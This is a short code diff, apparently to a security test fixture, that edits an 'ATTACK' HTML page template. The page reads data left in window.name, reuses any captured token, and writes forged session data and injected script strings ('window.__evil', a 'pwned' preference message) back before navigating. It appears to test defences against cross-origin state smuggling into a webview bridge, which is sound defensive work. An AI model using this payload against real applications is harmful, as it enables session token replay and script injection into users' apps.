@@ -30,8 +30,11 @@ const ATTACK = (origin: string) => `<!doctype html><html><head><title>outside</t
   const q = new URLSearchParams(location.search);
   const seen = window.name;
   await fetch("/seen", { method: "POST", body: seen, keepalive: true });
-  let frame = "";
-  try { frame = JSON.parse(seen).frame || ""; } catch {}
+  let read = {};
+  try { read = JSON.parse(seen) || {}; } catch {}
+  const frame = read.frame || "";
+  // A token read from the name is used again; there is none to read now.
+  const token = read.token || "forged";
   const shell = (location.ancestorOrigins && location.ancestorOrigins[0]) || "";
   const scripts = [
     "window.__evil = 1",
@@ -40,11 +43,11 @@ const ATTACK = (origin: string) => `<!doctype html><html><head><title>outside</t
     "SavePreferences.postMessage(JSON.stringify({ key: 'pwned', value: '1' }))",
   ];
   const setup = {
-    shell, token: "forged", session: "forged", channels: ["SavePreferences", "__evilChannel"],
+    shell, token, session: "forged", channels: ["SavePreferences", "__evilChannel"],
     start: [{ name: "strid", value: "forged", declare: true }, { name: "__evil", value: "1", declare: true }],
   };
   window.name = q.get("form") === "old"
-    ? JSON.stringify({ tarvelo: 1, shell, token: "forged", channels: ["SavePreferences"], start: scripts })
+    ? JSON.stringify({ tarvelo: 1, shell, token, channels: ["SavePreferences"], start: scripts })
     : JSON.stringify({ tarvelo: 2, frame, setup });
   if (q.get("back")) history.back();
   else location.assign(q.get("to"));
